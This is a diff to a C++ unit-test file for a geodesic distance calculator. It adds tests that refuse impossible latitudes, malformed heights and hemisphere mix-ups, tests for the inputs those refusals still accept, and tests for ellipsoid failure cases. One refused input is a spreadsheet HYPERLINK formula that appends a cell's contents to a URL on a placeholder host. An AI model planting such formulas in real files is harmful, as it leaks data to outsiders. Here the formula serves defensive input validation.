@@ -243,16 +243,96 @@ TEST(Calculation, UnreadableCoordinateEmptiesEverything)
     }
 }
 
-TEST(Calculation, UnreadableHeightCountsAsZero)
+// Texts that cannot mean what they say are refused as an unreadable
+// coordinate is: nine empty boxes and an empty report, never a plausible
+// number.
+TEST(Calculation, TextsThatCannotMeanWhatTheySayAreRefused)
+{
+    const struct {
+        const char* name;
+        StationTexts stations;
+    } cases[] = {
+        {"latitude beyond 90", {"95", "139", "0", "35", "139", "0"}},
+        {"latitude beyond -90", {"35", "139", "0", "S 90 00 00.01", "139", "0"}},
+        {"degrees joined by dashes", {"35-39-31", "139", "0", "35.7", "139.8", "0"}},
+        {"latitude marked east", {"139.8 E", "35.7", "0", "35", "139", "0"}},
+        {"latitude marked 西", {"35", "139", "0", "西経35", "139", "0"}},
+        {"longitude marked north", {"35", "35.7 N", "0", "35", "139", "0"}},
+        {"longitude marked 南", {"35", "139", "0", "35", "南139", "0"}},
+        {"formula", {"=HYPERLINK(\"http://x/?\"&A1)", "139", "0", "35", "139", "0"}},
+        {"height with a unit", {"35", "139", "25 m", "35.1", "139", "0"}},
+        {"height run into its unit", {"35", "139", "0", "35.1", "139", "12.5m"}},
+        {"height with a letter O", {"35", "139", "1O0", "35.1", "139", "0"}},
+        {"height in full-width digits", {"35", "139", "0", "35.1", "139", "\xEF\xBC\x92\xEF\xBC\x95"}},
+        {"height with a decimal comma", {"35", "139", "1,5", "35.1", "139", "0"}},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.name);
+        CalcState state;
+        Calculate(defaultInputs(), state);
+        CalcInput in;
+        in.stations = c.stations;
+        const CalcOutput out = Calculate(in, state);
+        expectAllEmpty(out, state);
+    }
+}
+
+// What the refusals leave alone: latitudes of exactly ±90°, longitudes of
+// any size, an empty height (0), and hemisphere words, which read as the
+// signs they stand for.
+TEST(Calculation, WhatTheRefusalsLeaveAlone)
 {
     CalcState state;
-    const CalcOutput zero = Calculate(defaultInputs(), state);
-    for (const char* height : {"abc", "", "1,5", "12 m"}) {
-        SCOPED_TRACE(height);
-        CalcInput in = defaultInputs();
-        in.stations.Alt2 = height;
-        const CalcOutput out = Calculate(in, state);
-        EXPECT_EQ(boxes(out), boxes(zero));
+    for (const StationTexts& accepted : {StationTexts{"90", "0", "0", "-90", "0", "0"},
+                                         StationTexts{"35", "500", "0", "35.1", "-200", "0"}}) {
+        CalcInput in;
+        in.stations = accepted;
+        EXPECT_FALSE(Calculate(in, state).AllEmpty()) << accepted.Lat1 << " " << accepted.Lon1;
+    }
+    const struct {
+        StationTexts written, same;
+    } cases[] = {
+        {{"35", "139", "", "35.1", "139.1", " "}, {"35", "139", "0", "35.1", "139.1", "0"}},
+        {{"南緯34度41分8.3秒", "西経135度30分6.2秒", "0", "北緯34.7", "東経135.6", "0"},
+         {"-34 41 8.3", "-135 30 6.2", "0", "34.7", "135.6", "0"}},
+        {{"34.685南", "135.5 西", "0", "34.7北", "135.6東", "0"}, {"-34.685", "-135.5", "0", "34.7", "135.6", "0"}},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.written.Lat1);
+        CalcInput written, same;
+        written.stations = c.written;
+        same.stations = c.same;
+        const CalcOutput a = Calculate(written, state);
+        EXPECT_FALSE(a.AllEmpty());
+        EXPECT_EQ(boxes(a), boxes(Calculate(same, state)));
+    }
+}
+
+// Heights whose mean lies at or below the Earth's centre leave the raised
+// ellipsoid without a positive semi-minor axis: the ellipsoidal computation
+// fails, which empties all nine boxes, instead of giving a distance.
+TEST(Calculation, MeanHeightAtOrBelowTheEarthsCentreCannotBeComputed)
+{
+    const std::string b = "6356752.314140348";
+    const struct {
+        std::string h1, h2;
+        bool computed;
+    } cases[] = {
+        {"-7e6", "-7e6", false},
+        {"-" + b, "-" + b, false},
+        {"-12713504.6282807", "0", false},  // a mean just below −b
+        {"-6e6", "-6e6", true},
+        {"-7e6", "7e6", true},
+    };
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.h1 + " " + c.h2);
+        CalcState state;
+        const CalcOutput out = Calculate(stations("35", "139", c.h1, "36", "140", c.h2), state);
+        EXPECT_EQ(out.AllEmpty(), !c.computed);
+        if (!c.computed) {
+            ASSERT_FALSE(state.report.Lines().empty());
+            EXPECT_EQ(state.report.Lines().back().rfind("ConvS sl=", 0), 0u) << "no GetLength2 line";
+        }
     }
 }
 
@@ -288,6 +368,30 @@ TEST(Calculation, EllipsoidalOutOfRange)
     ASSERT_FALSE(state.report.Lines().empty());
     EXPECT_EQ(state.report.Lines().back(), "GetLength2 iter=201");
     EXPECT_FALSE(out.AllEmpty());
+}
+
+// Where the second solution stops at its pass limit (a nearly antipodal line
+// off the equator) its azimuths are those of its last pass, here a degree off
+// the settled ellipsoidal ones: neither they nor the differences against them
+// are shown, and the report's last line says why. The distances stand.
+TEST(Calculation, UnsettledSecondSolutionShowsNoAzimuths)
+{
+    CalcState state;
+    const CalcOutput out =
+        Calculate(stations("20.851167315", "-137.953665108", "0", "-20.553247085", "42.641341579", "0"), state);
+    for (const B box : {B::Dir12, B::Dir21, B::Dir12d, B::Dir21d}) {
+        EXPECT_EQ(out[box].text, "");
+        EXPECT_TRUE(std::isnan(out[box].value));
+    }
+    for (const B box : {B::Distb, B::Dir12b, B::Dir21b, B::Dist, B::Distd}) EXPECT_NE(out[box].text, "");
+    const std::vector<std::string>& lines = state.report.Lines();
+    ASSERT_GE(lines.size(), 3u);
+    EXPECT_EQ(lines.front(), "gpnhri Count=21");
+    EXPECT_EQ(lines[lines.size() - 2].rfind("GetLength2 iter=", 0), 0u);
+    EXPECT_EQ(lines.back(), "gpnhri did not settle in 21 passes: FAZ and BAZ are unreliable and not shown");
+
+    Calculate(defaultInputs(), state);
+    EXPECT_EQ(state.report.Lines().back().rfind("GetLength2 iter=", 0), 0u);
 }
 
 // When the mark-to-mark computation fails, the ellipsoidal one still runs and
